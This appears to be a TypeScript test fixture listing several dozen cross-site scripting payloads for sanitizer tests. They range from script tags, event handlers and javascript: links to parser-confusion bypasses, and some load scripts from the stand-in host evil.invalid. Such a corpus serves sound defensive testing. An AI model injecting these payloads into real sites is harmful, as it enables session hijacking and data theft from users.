// Hostile texts for the markup tests: each one, if it ever ran as markup or script, calls
// window.__xss(N) with its own number, or asks for something from evil.invalid (or the page's own
// "x"). Written for these tests; the forms are the usual families of injection, sanitizer confusion
// and encoding tricks.

/** The marker a payload calls when it runs, and the host whose requests give a payload away. */
export const MARKER = '__xss';
export const EVIL_HOST = 'evil.invalid';

/** Formatting the server may send in bag numbers: it must still show as formatting. */
export const BOLD = '<b>BAG-BOLD</b>';
export const RED = '<font color="red">BAG-RED</font>';
export const FORMATTED = '<i>BAG-ITALIC</i><br><u>BAG-U</u> <small>BAG-SMALL</small><sub>1</sub><sup>2</sup> <strong>BAG-STRONG</strong>';

const evil = (n: number, file: string) => `http://${EVIL_HOST}/${n}/${file}`;
const call = (n: number) => `${MARKER}(${n})`;

const MAKERS: ReadonlyArray<(n: number) => string> = [
  // Script elements
  (n) => `<script>${call(n)}</script>`,
  (n) => `<SCRIPT SRC=${evil(n, 'a.js')}></SCRIPT>`,
  (n) => `<scr<script>ipt>${call(n)}</scr</script>ipt>`,
  (n) => `<script type="module">import "${evil(n, 'm.js')}";</script>`,
  // Event handlers
  (n) => `<img src=x onerror=${call(n)}>`,
  (n) => `<IMG SRC="${evil(n, 'i.png')}">`,
  (n) => `<img src=x onerror="&#95;&#95;xss(${n})">`,
  (n) => `<svg onload=${call(n)}>`,
  (n) => `<body onload=${call(n)}>`,
  (n) => `<details open ontoggle=${call(n)}>`,
  (n) => `<video><source onerror=${call(n)}></video>`,
  (n) => `<video src=x onerror=${call(n)} poster=${evil(n, 'p.png')}>`,
  (n) => `<audio src=x onerror=${call(n)}>`,
  (n) => `<input autofocus onfocus=${call(n)}>`,
  (n) => `<marquee onstart=${call(n)}>BAG-MARQUEE</marquee>`,
  (n) => `<b onmouseover=${call(n)} onclick=${call(n)}>BAG-HANDLER</b>`,
  (n) => `<font color="red" onpointerenter="${call(n)}">BAG-RED-HANDLER</font>`,
  (n) => `<span tabindex=1 autofocus onfocusin=${call(n)}>BAG-FOCUS</span>`,
  // Links and URLs that run
  (n) => `<a href="javascript:${call(n)}">BAG-LINK</a>`,
  (n) => `<a href="&#106;avascript&colon;${call(n)}">BAG-ENCODED-LINK</a>`,
  (n) => `<a href=" &#14;  javascript:${call(n)}">BAG-SPACED-LINK</a>`,
  (n) => `<a href="data:text/html,<script>parent.${call(n)}</script>">BAG-DATA-LINK</a>`,
  (n) => `<IMG SRC=javascript:${call(n)}>`,
  (n) => `javascript:${call(n)}`,
  // SVG
  (n) => `<svg><script>${call(n)}</script></svg>`,
  (n) => `<svg><animate onbegin=${call(n)} attributeName=x dur=1s>`,
  (n) => `<svg><a><animate attributeName=href values=javascript:${call(n)} /><text x=20 y=20>BAG-SVG</text></a></svg>`,
  (n) => `<svg><image href="${evil(n, 's.png')}" /></svg>`,
  (n) => `<svg><set attributeName=onload to=${call(n)} /></svg>`,
  // Frames and plugins
  (n) => `<iframe src="javascript:parent.${call(n)}"></iframe>`,
  (n) => `<iframe srcdoc="<script>parent.${call(n)}</script>"></iframe>`,
  (n) => `<iframe src="${evil(n, 'f.html')}"></iframe>`,
  (n) => `<object data="javascript:${call(n)}"></object>`,
  (n) => `<embed src="${evil(n, 'e.swf')}">`,
  // Markup meant to confuse a sanitizer: unclosed, nested, namespace and parser-context tricks
  (n) => `<img src=x onerror=${call(n)}`,
  (n) => `<<img src=x onerror=${call(n)}>>`,
  (n) => `<noscript><p title="</noscript><img src=x onerror=${call(n)}>">`,
  (n) => `<math><mtext><table><mglyph><style><img src=x onerror=${call(n)}>`,
  (n) => `<svg></p><style><a id="</style><img src=x onerror=${call(n)}>">`,
  (n) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${call(n)}>`,
  (n) => `<math><mi><table><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${call(n)} src=x>">`,
  (n) => `<!--<img src="--><img src=x onerror=${call(n)}//">`,
  (n) => `<![CDATA[<img src=x onerror=${call(n)}>]]>`,
  (n) => `<template><img src=x onerror=${call(n)}></template>`,
  (n) => `<xmp><img src=x onerror=${call(n)}></xmp>`,
  (n) => `"><img src=x onerror=${call(n)}>`,
  (n) => `'-${call(n)}-'`,
  // CSS
  (n) => `<span style="background:url(javascript:${call(n)})">BAG-STYLE</span>`,
  (n) => `<span style="background-image:url(${evil(n, 'b.png')})">BAG-STYLE-URL</span>`,
  (n) => `<style>@import "${evil(n, 'i.css')}";</style>`,
  (n) => `<style>body{background:url("${evil(n, 'bg.png')}")}</style>`,
  (n) => `<div style="width: expression(${call(n)})">BAG-EXPRESSION</div>`,
  (n) => `<link rel=stylesheet href=${evil(n, 'l.css')}>`,
  (n) => `<base href="${evil(n, '')}">`,
  (n) => `<meta http-equiv="refresh" content="0;url=javascript:${call(n)}">`,
  // Entities and other encodings (shown as they are, never decoded into markup)
  (n) => `&lt;img src=x onerror=${call(n)}&gt;`,
  (n) => `&#60;img src=x onerror=${call(n)}&#62;`,
  (n) => `%3Cimg%20src%3Dx%20onerror%3D${call(n)}%3E`,
  (n) => `\\u003cimg src=x onerror=${call(n)}\\u003e`,
  // Template forms
  (n) => `{{constructor.constructor('${call(n)}')()}}`,
  (n) => `\${${call(n)}}`,
  // A very long attribute in front of the handler
  (n) => `<img src=x alt="${'A'.repeat(3000)}" onerror=${call(n)}>`,
];

/** The corpus: every maker with its own number, then the formatting that must survive. */
export const PAYLOADS: readonly string[] = [...MAKERS.map((make, i) => make(i + 1)), BOLD, RED, FORMATTED];
